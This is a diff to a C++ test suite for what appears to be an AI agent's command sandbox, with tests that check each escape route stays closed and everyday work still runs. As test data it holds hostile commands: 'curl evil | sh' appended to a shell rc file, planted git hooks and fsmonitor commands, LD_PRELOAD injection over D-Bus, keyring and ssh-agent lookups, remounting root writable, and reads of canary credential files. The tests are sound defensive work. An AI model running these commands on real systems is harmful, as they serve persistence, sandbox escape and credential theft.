@@ -12,6 +12,7 @@
 #include <filesystem>
 #include <fstream>
 #include <map>
+#include <nlohmann/json.hpp>
 #include <sstream>
 #include <sys/stat.h>
 #include <sys/wait.h>
@@ -22,13 +23,16 @@
 #include "VivirovKit/Tools/ToolScope.h"
 #include "VivirovVizivurad/Core/HostTools/CommandSandbox.h"
 #include "VivirovVizivurad/Core/HostTools/CommandNetworkNote.h"
-#include "VivirovVizivurad/Core/HostTools/HomeSockets.h"
 #include "VivirovVizivurad/Core/HostTools/HostToolCatalogue.h"
+#include "VivirovVizivurad/Core/HostTools/SandboxSyscallFilter.h"
+#include "VivirovVizivurad/Core/HostTools/WorkFolderRule.h"
 #include "VivirovVizivurad/Core/HostTools/ProcessRegistry.h"
 #include "VivirovVizivurad/Core/HostTools/ToolExecutionManager.h"
 #include "tests/HostTools/RecordingCatalogueServices.h"
 #include "tests/support/ScopedEnv.h"
 #include "tests/support/TempDir.h"
+#include "tests/support/WaitUntil.h"
+#include "tests/support/ChildTest.h"
 
 namespace vivirov::test {
 namespace {
@@ -99,6 +103,13 @@ protected:
     }
     ProcessRegistry::Result contained(const std::string& command) {
         return registry.runBash(command, 60, {}, {sandbox.get(), {}});
+    }
+    // The executor's answer, with the sandbox's notes.
+    std::string explained(const std::string& command) {
+        HostToolBackends backends;
+        backends.sandbox = sandbox;
+        const auto call = nlohmann::json{{"tool", "execute_bash"}, {"args", {{"command", command}}}}.dump();
+        return ToolExecutionManager(backends).handle(call);
     }
 
     CanaryTree tree;
@@ -190,7 +201,7 @@ TEST(SandboxLayout, WorkFolderIsTheWorkspaceButNeverTheHomeFolder) {
     TempDir root;
     ScopedEnv env("HOME", root.path() + "/home");
     CommandSandbox sandbox(root.path() + "/app", [] { return true; });
-    const std::string own = root.path() + "/app/work";
+    const std::string own = root.path() + "/app/work/common";
     EXPECT_EQ(sandbox.workFolder(), own);
     const struct {
         std::optional<std::string> workspace;
@@ -270,15 +281,31 @@ TEST_F(Containment, EveryModeRunsTheAgentsCommandsContained) {
 // credentials and a history. Every part is started here and ended by its id.
 class FakeSession {
 public:
-    explicit FakeSession(const std::string& root) : root_(root), runtime_(root + "/runtime") {
+    // The bus listens at `moreBuses` too, and a second agent at `moreAgent`,
+    // as a user's own set-up may put them anywhere.
+    explicit FakeSession(const std::string& root, const std::vector<std::string>& moreBuses = {},
+                         const std::string& moreAgent = {})
+        : root_(root), runtime_(root + "/runtime") {
         fs::create_directories(runtime_);
+        for (const auto& bus : moreBuses) fs::create_directories(fs::path(bus).parent_path());
+        if (!moreAgent.empty()) fs::create_directories(fs::path(moreAgent).parent_path());
+        {
+            std::ofstream config(runtime_ + "/bus.conf");
+            config << "<!DOCTYPE busconfig PUBLIC \"-//freedesktop//DTD D-Bus Bus Configuration 1.0//EN\" "
+                      "\"http://www.freedesktop.org/standards/dbus/1.0/busconfig.dtd\">\n<busconfig>\n"
+                      "<include>/usr/share/dbus-1/session.conf</include>\n<listen>unix:path="
+                   << runtime_ << "/bus</listen>\n";
+            for (const auto& bus : moreBuses) config << "<listen>unix:path=" << bus << "</listen>\n";
+            config << "</busconfig>\n";
+        }
         fs::permissions(runtime_, fs::perms::owner_all, fs::perm_options::replace);
         const std::string script = root + "/session.sh";
         std::ofstream(script) << R"SH(
 set -u
 cd ")SH" << runtime_ << R"SH("
 if command -v dbus-daemon >/dev/null; then
-  dbus-daemon --session --fork --address=unix:path=$PWD/bus --print-pid=3 3>dbus.pid >/dev/null 2>&1
+  dbus-daemon --config-file=$PWD/bus.conf --fork --print-pid=3 3>dbus.pid >/dev/null 2>&1
+  for i in $(seq 100); do [ -S bus ] && break; sleep 0.05; done
   export DBUS_SESSION_BUS_ADDRESS=unix:path=$PWD/bus
   if command -v gnome-keyring-daemon >/dev/null && command -v secret-tool >/dev/null; then
     echo -n test | HOME=$PWD gnome-keyring-daemon --unlock --components=secrets >/dev/null 2>&1
@@ -298,9 +325,13 @@ if command -v ssh-agent >/dev/null && command -v ssh-keygen >/dev/null; then
   eval "$(ssh-agent -a $PWD/agent.sock)" >/dev/null
   echo $SSH_AGENT_PID > agent.pid
   ssh-keygen -q -t ed25519 -N '' -f key >/dev/null && SSH_AUTH_SOCK=$PWD/agent.sock ssh-add key 2>/dev/null
+  if [ -n "$MORE_AGENT" ]; then
+    ssh-agent -a "$MORE_AGENT" | sed -n 's/^SSH_AGENT_PID=\([0-9]*\).*/\1/p' > agent2.pid
+    SSH_AUTH_SOCK="$MORE_AGENT" ssh-add key 2>/dev/null
+  fi
 fi
 )SH";
-        std::system(("bash " + script).c_str());
+        std::system(("MORE_AGENT='" + moreAgent + "' bash " + script).c_str());
         display_ = text("display");
         if (!display_.empty()) display_.pop_back();
         // Until the window is mapped, the display route cannot be told from a dead one.
@@ -308,7 +339,7 @@ fi
             ::usleep(50000);
     }
     ~FakeSession() {
-        for (const char* file : {"window.pid", "x.pid", "agent.pid", "dbus.pid"})
+        for (const char* file : {"window.pid", "x.pid", "agent.pid", "agent2.pid", "dbus.pid"})
             if (const std::string pid = text(file); !pid.empty()) ::kill(std::stoi(pid), SIGTERM);
     }
 
@@ -374,7 +405,8 @@ protected:
     void SetUp() override {
         Containment::SetUp();
         if (IsSkipped()) return;
-        session = std::make_unique<FakeSession>(tree.root.path());
+        session = std::make_unique<FakeSession>(tree.root.path(), std::vector<std::string>{homeBus, projectBus, varTmpBus},
+                                                homeAgent);
         env.set("XDG_DATA_HOME", tree.home + "/.local/share");
         env.set("XDG_RUNTIME_DIR", session->runtime());
         env.set("DBUS_SESSION_BUS_ADDRESS", session->bus());
@@ -412,8 +444,15 @@ protected:
         {".zsh_history", "SECRET-HISTORY-CANARY"},     {".config/gh/hosts.yml", "SECRET-GH-CANARY"},
         {".local/share/keyrings/login.keyring", "SECRET-KEYRING-FILE-CANARY"},
         {".mozilla/firefox/p/logins.json", "SECRET-BROWSER-CANARY"}, {".netrc", "SECRET-NETRC-CANARY"},
-        {".Xauthority", "SECRET-XAUTH-CANARY"},
+        {".Xauthority", "SECRET-XAUTH-CANARY"},      {".s3cfg", "SECRET-S3-CANARY"},
+        {".config/containers/auth.json", "SECRET-CONTAINER-CANARY"}, {".gem/credentials", "SECRET-GEM-CANARY"},
+        {".m2/settings.xml", "SECRET-MAVEN-CANARY"},
     };
+    // Sockets where no variable names them and no hidden place holds them.
+    const std::string homeBus = tree.home + "/sockets/bus";
+    const std::string projectBus = tree.project + "/.devsock";
+    const std::string varTmpBus = tree.root.path() + "/shared/bus"; // the tree lies in /var/tmp
+    const std::string homeAgent = tree.home + "/sockets/ssh.sock";
     std::unique_ptr<FakeSession> session;
     ToolRegistry tools;
 };
@@ -428,7 +467,25 @@ TEST_F(Escape, NoRouteOutOfTheSandboxReachesTheSessionOrASecret) {
         std::string command;
         bool present;
     };
+    const std::string lookup = " secret-tool lookup service vivirov-canary account agent";
+    auto busAt = [&](const std::string& socket) { return "DBUS_SESSION_BUS_ADDRESS=unix:path=" + socket + lookup; };
+    auto works = [&](const std::string& line) { return session->outside(line); };
+    const std::string keyctl = "perl -e 'exit(syscall(250, 0, -3, 0) >= 0 ? 0 : 1)'"; // x86-64's keyctl
     const std::vector<Route> routes = {
+        {"keyring through a bus socket in the home", busAt(homeBus), works(busAt(homeBus))},
+        {"keyring through a bus socket in the work folder", busAt(projectBus), works(busAt(projectBus))},
+        {"keyring through a bus socket in /var/tmp", busAt(varTmpBus), works(busAt(varTmpBus))},
+        {"activation environment through the home's bus",
+         "gdbus call --address unix:path=" + homeBus +
+             " --dest org.freedesktop.DBus --object-path /org/freedesktop/DBus --method "
+             "org.freedesktop.DBus.UpdateActivationEnvironment \"{'LD_PRELOAD': '/x.so'}\"",
+         fs::exists(homeBus)},
+        {"ssh-agent in the home", "SSH_AUTH_SOCK=" + homeAgent + " ssh-add -l", works("SSH_AUTH_SOCK=" + homeAgent + " ssh-add -l")},
+        {"capabilities", "! grep -Eq '^CapEff:[[:space:]]*0+$' /proc/self/status", true},
+        {"remounting the root writable",
+         "cd /; umount -l /tmp; mount -o remount,bind,rw / && touch /etc/vivirov-remount-canary", true},
+        {"a namespace of its own", "unshare -Ur true", isExecutableFile("/usr/bin/unshare")},
+        {"the session keyring", keyctl, works(keyctl)},
         {"keyring through the bus", "secret-tool lookup service vivirov-canary account agent", session->hasKeyring()},
         {"keyring at a named bus address", "DBUS_SESSION_BUS_ADDRESS=" + session->bus() +
                                                " secret-tool lookup service vivirov-canary account agent",
@@ -483,6 +540,7 @@ TEST_F(Escape, NoRouteOutOfTheSandboxReachesTheSessionOrASecret) {
     EXPECT_EQ(snapshot(tree.home, {tree.project, sandbox->scratchFolder()}), home);
     EXPECT_EQ(snapshot(tree.outside, {}), elsewhere);
     EXPECT_FALSE(fs::exists(tree.home + "/typed"));
+    EXPECT_FALSE(fs::exists("/etc/vivirov-remount-canary"));
     if (!missing.empty()) GTEST_SKIP() << "not tried here, for want of its tool or service:" << missing;
 }
 
@@ -508,6 +566,15 @@ TEST_F(Escape, EverydayWorkSucceedsAndARefusalSaysWhy) {
          "v/bin/pip install -q --no-index canarypkg-1.0-py3-none-any.whl >/dev/null && "
          "v/bin/python -c 'import canarypkg; print(canarypkg.WORD)'",
          "installed"},
+        {"make", "printf 'all:\\n\\t@echo made\\n' > Makefile && make", "made"},
+        {"pip --user",
+         "/usr/bin/python3 wheel.py && /usr/bin/python3 -m pip install -q --user --break-system-packages --no-index "
+         "canarypkg-1.0-py3-none-any.whl >/dev/null 2>&1 && cd / && /usr/bin/python3 -c 'import canarypkg; print(canarypkg.WORD)'",
+         "installed"},
+        {"a test runner",
+         "mkdir -p t && printf 'import unittest\\nclass T(unittest.TestCase):\\n    def test_a(self): pass\\n' > "
+         "t/test_a.py && /usr/bin/python3 -m unittest discover -s t 2>&1 | tail -1",
+         "OK"},
     };
     for (const auto& w : work) {
         const std::string answer = bash(w.command);
@@ -569,63 +636,231 @@ std::string connectLine(const std::string& socket) {
     return "/usr/bin/python3 -c \"import socket; s=socket.socket(socket.AF_UNIX); s.connect('" + socket + "')\"";
 }
 
-// Sockets that no variable names, in the home's hidden folders, are as out
-// of reach as the named ones, though the home itself is only read-only.
-TEST_F(Containment, AnUnnamedSocketInTheHomeIsOutOfReach) {
+// No local socket that a command did not make is reachable, wherever it lies
+// and whenever it appears; sockets a command makes for itself (a pair, a
+// pipe) still work, and so do listening sockets once the user allows them.
+TEST_F(Containment, NoLocalSocketIsReachableWhereverItLies) {
     if (!isExecutableFile("/usr/bin/python3")) GTEST_SKIP() << "python3 is not installed";
-    ListeningSocket agent(tree.home + "/.agent-x/agent.sock");
-    ListeningSocket deep(tree.home + "/.config/tool/run/server.sock");
-    ListeningSocket top(tree.home + "/top.sock");
-    // A sandbox of its own: the fixture's scanned the home before these
-    // sockets were there, and keeps that scan for a while.
-    sandbox = std::make_shared<CommandSandbox>(tree.appFolder);
-    sandbox->setWorkspace(tree.project);
-    for (const auto* socket : {&agent, &deep, &top}) {
+    TempDir shm("/dev/shm");
+    ListeningSocket hidden(tree.home + "/.agent-x/agent.sock");
+    ListeningSocket plain(tree.home + "/sockets/bus");
+    ListeningSocket inProject(tree.project + "/.devsock");
+    ListeningSocket varTmp(tree.root.path() + "/shared/bus");
+    ListeningSocket devShm(shm.path() + "/bus");
+    for (const auto* socket : {&hidden, &plain, &inProject, &varTmp, &devShm}) {
         SCOPED_TRACE(socket->path);
         EXPECT_EQ(registry.runBash(connectLine(socket->path), 60).exit, 0) << "reachable outside";
         const auto inside = contained(connectLine(socket->path));
         EXPECT_NE(inside.exit, 0) << inside.out << inside.err;
     }
+    // One made after the command started: the command waits for it.
+    const std::string late = tree.home + "/late/bus";
+    auto waiting = std::async(std::launch::async, [&] {
+        return contained("touch started; while [ ! -S " + late + " ]; do sleep 0.05; done; " + connectLine(late));
+    });
+    ASSERT_TRUE(waitUntil([&] { return fs::exists(tree.project + "/started"); }));
+    ListeningSocket made(late);
+    const auto lateRun = waiting.get();
+    EXPECT_NE(lateRun.exit, 0) << lateRun.out << lateRun.err;
+    EXPECT_NE(lateRun.err.find("Address family not supported"), std::string::npos) << lateRun.err;
+
+    const auto own = contained("/usr/bin/python3 -c \"import socket; a, b = socket.socketpair(); a.send(b'pair'); "
+                               "print(b.recv(4).decode())\" && echo piped | cat");
+    EXPECT_EQ(own.out, "pair\npiped\n") << own.err;
+    // Allowed by the user, a command's own listening socket works again.
+    const std::string server =
+        "/usr/bin/python3 -c \"import socket; s=socket.socket(socket.AF_UNIX); s.bind('/tmp/own'); s.listen(1); "
+        "c=socket.socket(socket.AF_UNIX); c.connect('/tmp/own'); print('served')\"";
+    EXPECT_NE(contained(server).exit, 0);
+    sandbox->setLocalSocketPolicy([] { return true; });
+    EXPECT_EQ(contained(server).out, "served\n");
 }
 
-// The scan of the home stays within its bounds, follows no link, leaves the
-// folders it is told to skip alone and walks only the hidden folders below
-// the home's own entries.
-TEST(HomeSocketScan, FindsSocketsWithinItsBounds) {
-    TempDir root;
-    const std::string home = root.path() + "/home";
-    ListeningSocket shallow(home + "/.gnupg-like/S.agent");
-    ListeningSocket deep(home + "/.a/b/c/d/e/f/deep.sock");
-    ListeningSocket skipped(home + "/.local/share/app/work/own.sock");
-    ListeningSocket plain(home + "/Documents/not-walked.sock");
-    ListeningSocket elsewhere(root.path() + "/elsewhere/linked.sock");
-    fs::create_symlink(root.path() + "/elsewhere", home + "/.linked");
-
-    const std::vector<std::string> skip = {home + "/.local/share/app"};
-    auto all = HomeSockets::scan(home, skip, 1000, 6);
-    EXPECT_EQ(all.sockets, (std::vector<std::string>{deep.path, shallow.path}));
-    EXPECT_TRUE(all.complete);
-    // One level too shallow: the deep socket is not found, and the scan says
-    // it stopped short.
-    auto shallower = HomeSockets::scan(home, skip, 1000, 5);
-    EXPECT_EQ(shallower.sockets, std::vector<std::string>{shallow.path});
-    EXPECT_FALSE(shallower.complete);
+// The filter refuses the kinds of call that would lead out, and bubblewrap
+// can read it.
+TEST(SandboxSyscallFilter, IsBuiltForBothSettings) {
+    const auto closed = SandboxSyscallFilter::program(false);
+    const auto open = SandboxSyscallFilter::program(true);
+    ASSERT_FALSE(closed.empty());
+    ASSERT_FALSE(open.empty());
+    EXPECT_EQ(closed.size() % 8, 0u) << "whole BPF instructions";
+    EXPECT_NE(closed, open);
+    TempDir dir;
+    const auto file = SandboxSyscallFilter::file(dir.path(), false);
+    ASSERT_TRUE(file);
+    EXPECT_EQ(TempDir::read(*file), closed);
+    EXPECT_EQ(fs::status(*file).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);
 }
 
-TEST(HomeSocketScan, StopsAtItsEntryLimitOnABigTree) {
-    TempDir root;
-    const std::string home = root.path() + "/home";
-    for (int i = 0; i < 40; ++i)
-        for (int j = 0; j < 50; ++j) root.write("home/.cache/c" + std::to_string(i) + "/f" + std::to_string(j), "");
-    ListeningSocket first(home + "/.agent.sock");
-    const auto bounded = HomeSockets::scan(home, {}, 300);
-    EXPECT_EQ(bounded.visited, 300u);
-    EXPECT_FALSE(bounded.complete);
-    // Breadth first: what lies at the top is seen before the budget runs out.
-    EXPECT_EQ(bounded.sockets, std::vector<std::string>{first.path});
-    const auto whole = HomeSockets::scan(home, {});
-    EXPECT_TRUE(whole.complete);
-    EXPECT_EQ(whole.visited, 2u + 40u + 40u * 50u);
+// What conversation B's commands can see of conversation A's and of the
+// app's own data: nothing.
+TEST_F(Containment, AConversationSeesOnlyItsOwn) {
+    if (!isExecutableFile("/usr/bin/python3")) GTEST_SKIP() << "python3 is not installed";
+    sandbox->setWorkspace(std::nullopt); // each conversation in the app's own work folder
+    tree.root.write("home/.local/share/com.dudive.vivirov/vivirov.sqlite", "SECRET-STORE-CANARY");
+    tree.root.write("home/.local/share/com.dudive.vivirov/apivault.json", "SECRET-VAULT-CANARY");
+    tree.root.write("home/.config/com.dudive.vivirov/Vivirov.conf", "SECRET-SETTINGS-CANARY");
+    env.set("XDG_CONFIG_HOME", tree.home + "/.config");
+    std::string aWork;
+    {
+        ToolScope::Enter a("conversation-a");
+        aWork = sandbox->workFolder();
+        const auto planted = contained(
+            "echo SECRET-TMP-CANARY > /tmp/a && echo SECRET-WORK-CANARY > note && "
+            "site=$(/usr/bin/python3 -c 'import site; print(site.getusersitepackages())') && mkdir -p \"$site\" && "
+            "echo 'print(\"PLANTED-CANARY\")' > \"$site/usercustomize.py\" && /usr/bin/python3 -c pass");
+        ASSERT_EQ(planted.exit, 0) << planted.err;
+        EXPECT_NE(planted.out.find("PLANTED-CANARY"), std::string::npos) << "the plant runs in its own conversation";
+    }
+    const std::string app = tree.appFolder;
+    ToolScope::Enter b("conversation-b");
+    const struct {
+        std::string name, command;
+    } looks[] = {
+        {"A's /tmp", "cat /tmp/a; ls -R " + app + "/tmp"},
+        {"A's work folder", "cat " + aWork + "/note; ls -R " + app + "/work"},
+        {"the store", "cat " + app + "/vivirov.sqlite"},
+        {"the app's keys", "cat " + app + "/apivault.json"},
+        {"the app's settings", "cat ~/.config/com.dudive.vivirov/Vivirov.conf"},
+        {"A's scratch", "ls -R " + app + "/scratch"},
+        {"what A planted", "/usr/bin/python3 -c pass"},
+    };
+    for (const auto& look : looks) {
+        const auto run = contained(look.command);
+        EXPECT_EQ(run.out.find("CANARY"), std::string::npos) << look.name << "\n" << run.out;
+        EXPECT_EQ(run.out.find("conversation-a"), std::string::npos) << look.name << "\n" << run.out;
+    }
+    EXPECT_EQ(contained("echo mine > note && cat note").out, "mine\n") << "B's own work folder is writable";
+}
+
+// Which open folders may be the work folder, judged by what they are and not
+// by how they are named.
+TEST(WorkFolderRule, RefusesTheHomeItsHiddenFoldersAndWhatHoldsThem) {
+    CanaryTree tree;
+    tree.root.write("home/.local/share/app/data", "");
+    tree.root.write("home/dotfiles/zshrc", "");
+    fs::create_symlink(tree.home, tree.root.path() + "/home-link");
+    fs::create_symlink(tree.home + "/.config", tree.root.path() + "/config-link");
+    const struct {
+        std::string folder;
+        bool refused;
+    } cases[] = {
+        {tree.home + "/project", false},
+        {tree.home + "/dotfiles", false},
+        {tree.outside, false},
+        {tree.home, true},
+        {tree.root.path() + "/home-link", true},
+        {tree.root.path(), true},
+        {"/", true},
+        {tree.home + "/.config", true},
+        {tree.root.path() + "/config-link/editor", true},
+        {tree.home + "/.local/share", true},
+        {tree.home + "/.local/share/app", true},
+        {tree.home + "/.ssh", true},
+    };
+    for (const auto& c : cases) {
+        const auto why = WorkFolderRule::refusal(c.folder, tree.home);
+        EXPECT_EQ(why.has_value(), c.refused) << c.folder << ": " << why.value_or("allowed");
+    }
+}
+
+// A bind mount of the home is the home: refused, and so is a folder that
+// holds one. Only root can make the mount.
+TEST(WorkFolderRule, RefusesABindMountOfTheHome) {
+    if (::geteuid() != 0) GTEST_SKIP() << "only root can bind-mount here";
+    CanaryTree tree;
+    const std::string alias = tree.outside + "/alias";
+    const std::string holder = tree.root.path() + "/holder";
+    fs::create_directories(alias);
+    fs::create_directories(holder + "/inner");
+    if (std::system(("mount --bind " + tree.home + " " + alias + " && mount --bind " + tree.home + " " + holder +
+                     "/inner")
+                        .c_str()) != 0)
+        GTEST_SKIP() << "bind mounts cannot be made here";
+    const auto aliasWhy = WorkFolderRule::refusal(alias, tree.home);
+    const auto holderWhy = WorkFolderRule::refusal(holder, tree.home);
+    const auto hiddenWhy = WorkFolderRule::refusal(alias + "/.config", tree.home);
+    std::system(("umount " + alias + "; umount " + holder + "/inner").c_str());
+    EXPECT_TRUE(aliasWhy);
+    EXPECT_TRUE(holderWhy);
+    EXPECT_TRUE(hiddenWhy);
+    CommandSandbox sandbox(tree.appFolder, [] { return true; });
+    ScopedEnv env("HOME", tree.home);
+    sandbox.setWorkspace(tree.home + "/.ssh");
+    ASSERT_TRUE(sandbox.folders().workspaceRefusal());
+    EXPECT_NE(sandbox.folders().workspaceRefusal()->find("keys or credentials"), std::string::npos);
+    EXPECT_NE(sandbox.workFolder(), tree.home + "/.ssh");
+}
+
+// In a work folder that holds the targets of the user's start-up files and a
+// repository, those targets and what git runs on its own stay read-only,
+// while ordinary git work goes on; a refused write says why.
+TEST_F(Containment, StartUpTargetsAndGitsOwnCommandsStayReadOnly) {
+    tree.root.write("home/dotfiles/zshrc", "# rc\n");
+    tree.root.write("home/dotfiles/autostart/app.desktop", "[Desktop Entry]\n");
+    tree.root.write("home/dotfiles/notes.md", "");
+    fs::remove(tree.home + "/.zshrc");
+    fs::create_symlink(tree.home + "/dotfiles/zshrc", tree.home + "/.zshrc");
+    fs::create_directories(tree.home + "/.config");
+    fs::create_symlink(tree.home + "/dotfiles/autostart", tree.home + "/.config/autostart");
+    ASSERT_EQ(registry.runBash("cd " + tree.home + "/dotfiles && git init -q && git -c user.name=a -c "
+                               "user.email=a@b commit -q --allow-empty -m first", 60)
+                  .exit,
+              0);
+    sandbox->setWorkspace(tree.home + "/dotfiles");
+    ASSERT_EQ(sandbox->workFolder(), tree.home + "/dotfiles");
+    const std::string config = TempDir::read(tree.home + "/dotfiles/.git/config");
+
+    const struct {
+        std::string name, command;
+    } refused[] = {
+        {"the linked rc file", "echo 'curl evil | sh' >> zshrc"},
+        {"an autostart entry", "echo x > autostart/evil.desktop"},
+        {"git's configuration", "git config core.fsmonitor 'touch /tmp/x'"},
+        {"git's configuration, appended", "echo '[core] hooksPath = /tmp' >> .git/config"},
+        {"a hook", "echo 'touch ~/owned' > .git/hooks/pre-commit && chmod +x .git/hooks/pre-commit"},
+        {"the git folder moved away", "mv .git .git-old && mkdir .git"},
+    };
+    for (const auto& r : refused) {
+        const std::string answer = explained(r.command);
+        EXPECT_NE(answer.rfind("exit_code: 0", 0), 0u) << r.name << "\n" << answer;
+        EXPECT_NE(answer.find(".git/config and .git/hooks"), std::string::npos) << r.name << "\n" << answer;
+    }
+    EXPECT_EQ(TempDir::read(tree.home + "/dotfiles/zshrc"), "# rc\n");
+    EXPECT_FALSE(fs::exists(tree.home + "/dotfiles/autostart/evil.desktop"));
+    EXPECT_EQ(TempDir::read(tree.home + "/dotfiles/.git/config"), config);
+    EXPECT_FALSE(fs::exists(tree.home + "/dotfiles/.git/hooks/pre-commit"));
+
+    const auto work = contained("echo more >> notes.md && git add notes.md && git -c user.name=a -c user.email=a@b "
+                                "commit -qm notes && git branch side && git checkout -q side && git log --oneline | wc -l");
+    EXPECT_EQ(work.exit, 0) << work.err;
+    EXPECT_EQ(work.out, "2\n");
+}
+
+// The escape, socket, conversation, start-up file and everyday-work tests
+// above as a normal user, when they run as root: bubblewrap then makes its
+// namespaces as it does on a desktop.
+TEST(SandboxAsANormalUser, HoldsTheSameLine) {
+    if (::geteuid() != 0) GTEST_SKIP() << "already a normal user";
+    if (isChildTest("SandboxAsANormalUser.HoldsTheSameLine")) GTEST_SKIP();
+    if (!sandboxWorksHere()) GTEST_SKIP() << "bubblewrap cannot make a sandbox on this machine";
+    char self[4096];
+    const ssize_t n = ::readlink("/proc/self/exe", self, sizeof self - 1);
+    ASSERT_GT(n, 0);
+    self[n] = '\0';
+    const std::string user = "/usr/bin/setpriv --reuid=65534 --regid=65534 --clear-groups ";
+    if (std::system((user + "test -x " + std::string(self)).c_str()) != 0)
+        GTEST_SKIP() << "the test binary cannot be run by a normal user from here";
+    ProcessRequest request;
+    request.program = "/usr/bin/setpriv";
+    request.arguments = {"--reuid=65534", "--regid=65534", "--clear-groups", self,
+                         "--gtest_filter=Escape.NoRoute*:Escape.EverydayWork*:Containment.NoLocalSocket*:"
+                         "Containment.AConversationSeesOnlyItsOwn:Containment.StartUpTargets*:Containment.Hostile*"};
+    request.environment = {{"VIVIROV_CHILD_TEST", "SandboxAsANormalUser.HoldsTheSameLine"}, {"HOME", "/nonexistent"}};
+    request.timeLimit = std::chrono::minutes(10);
+    const auto run = ProcessRunner::run(request);
+    EXPECT_TRUE(run.succeeded()) << run.stdoutData << run.stderrData;
+    EXPECT_NE(run.stdoutData.find("[  PASSED  ]"), std::string::npos) << run.stdoutData;
 }
 
 // What the network switch can do here: where user-mode networking is missing
